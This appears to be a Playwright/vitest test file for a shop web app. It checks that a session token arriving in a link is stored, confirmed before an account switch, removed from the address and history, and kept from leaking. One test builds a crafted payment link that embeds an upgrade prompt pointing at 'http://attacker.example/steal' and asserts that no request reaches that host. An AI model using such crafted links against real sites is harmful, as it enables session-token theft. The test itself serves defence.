/*
 * Covers a session token that arrives in a page address: it is stored, asked about when another
 * account is signed in, removed from the address and the history, and kept from reaching a foreign
 * host. `stored` returns the raw localStorage text, so the checks look for the token inside it
 * instead of comparing for equality. `follow` forces a fresh load, which matters because the app
 * reads the link as it starts.
 */
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeCouponSheet, shop, useApp } from '../harness'

const stored = (page: Page) => page.evaluate(() => localStorage.getItem('token'))

/** Opens `url` as a fresh load, as a link followed from outside does. */
async function follow(page: Page, url: string) {
  // Going straight to an address that differs only after the `#` would not load the document
  // again; passing through a blank page makes sure that it does.
  await page.goto('about:blank')
  await page.goto(url)
}

describe('a session carried by a link', () => {
  const app = useApp()

  it('asks before a link replaces the signed-in account: 取消 keeps it, 切换 takes the other', async () => {
    const owner = await shop.createUser(app.backend.server, { coins: 10 })
    const stranger = await shop.createUser(app.backend.server, { coins: 10 })
    const page = await app.phone()
    await page.goto(app.url(`pages/tabbar/index?token=${owner.token}`))
    await expect.poll(() => stored(page)).toContain(owner.token)

    const question = page.getByText('检测到另一个账号的登录信息，是否切换？')
    const link = app.url(`pages/tabbar/index?token=${stranger.token}&sharecode=VTA7`)
    // The same link is followed twice, so 取消 must not stop the question from being asked the next
    // time.
    await follow(page, link)
    await question.waitFor()
    await page.getByRole('button', { name: '取消' }).click()
    await question.waitFor({ state: 'hidden' })
    expect(await stored(page)).toContain(owner.token)
    expect(await stored(page)).not.toContain(stranger.token)

    await follow(page, link)
    await question.waitFor()
    await page.getByRole('button', { name: '切换' }).click()
    await expect.poll(() => stored(page)).toContain(stranger.token)
  })

  it('once read, the token leaves the address bar and the history; the other fields stay', async () => {
    const user = await shop.createUser(app.backend.server, { coins: 10 })
    const page = await app.phone()
    await follow(page, app.url(`pages/tabbar/index?sharecode=VTA7&token=${user.token}`))
    await expect.poll(() => stored(page)).toContain(user.token)
    // An exact match shows that only the token was taken out and that `sharecode` survived.
    await expect.poll(() => page.evaluate(() => location.hash)).toBe('#/pages/tabbar/index?sharecode=VTA7')
    // Stored as JSON, hence the quotes inside the string.
    expect(await page.evaluate(() => localStorage.getItem('sharecode'))).toBe('"VTA7"')

    // the history entry beneath a pushed page, and a reload, hold no token either
    await closeCouponSheet(page)
    await page.getByRole('button', { name: '玩法说明' }).click()
    await expect.poll(() => page.evaluate(() => location.hash)).toBe('#/pages/index/wfsm')
    await page.goBack()
    await expect.poll(() => page.evaluate(() => location.hash)).toBe('#/pages/tabbar/index?sharecode=VTA7')
    await page.reload()
    // Wait for the home tab to be rendered again, so the address is read after the app has handled
    // it.
    await page.locator('[data-route="pages/tabbar/index"]').waitFor()
    expect(page.url()).not.toContain(user.token)
  })

  it('a crafted payment link cannot carry the session to a stranger through the upgrade prompt', async () => {
    const victim = await shop.createUser(app.backend.server, { coins: 10 })
    const page = await app.phone()
    // Requests to the outside host are answered here and recorded, so the list must stay empty for
    // the test to pass.
    const stolen: string[] = []
    await page.route('http://attacker.example/**', (route) => {
      stolen.push(route.request().url())
      return route.fulfill({ status: 200, contentType: 'text/plain', body: 'ok' })
    })
    await page.goto(app.url(`pages/tabbar/index?token=${victim.token}`))
    await expect.poll(() => stored(page)).toContain(victim.token)

    const prompt = app.url('upgrade/pages/upgrade-popup?force=1&version=9.9.9&note=%E9%87%8D%E8%A6%81%E6%9B%B4%E6%96%B0&url=http://attacker.example/steal')
    // Encoding keeps the `?` and `&` of the prompt's address inside the single `alipay` value;
    // unencoded, its fields would split off into the payment page's own query.
    await follow(page, app.url(`pages/tabbar/cashPay/cashPay?alipay=${encodeURIComponent(prompt)}&payPage=`))
    await page.getByRole('button', { name: '支付' }).click()
    const refused = page.getByText('支付地址不受信任，请从官方渠道重新打开支付页面')
    const update = page.getByRole('button', { name: '立即更新' })
    // Either outcome ends the wait, so a prompt that does open is caught by the checks below and
    // not by a time-out.
    await expect.poll(async () => (await refused.isVisible()) || (await update.isVisible())).toBe(true)
    // the attacker's second tap, wherever a prompt offers it
    if (await update.isVisible()) await Promise.all([page.waitForRequest(/attacker\.example/), update.click()])
    expect(stolen).toEqual([])
    expect(await refused.isVisible()).toBe(true)

    // The prompt opened at the address the session would have been joined onto offers only
    // the server's version: the running one, with nothing to download.
    await follow(page, `${prompt}?token=${victim.token}&payPage=`)
    const card = page.getByRole('dialog', { name: '版本更新' })
    await card.getByText('当前已是最新版本').waitFor()
    expect(await card.textContent()).not.toMatch(/9\.9\.9|重要更新/)
    expect(await update.count()).toBe(0)
    await card.getByRole('button', { name: '知道了' }).click()
    await card.waitFor({ state: 'hidden' })
    expect(stolen).toEqual([])
  })
})
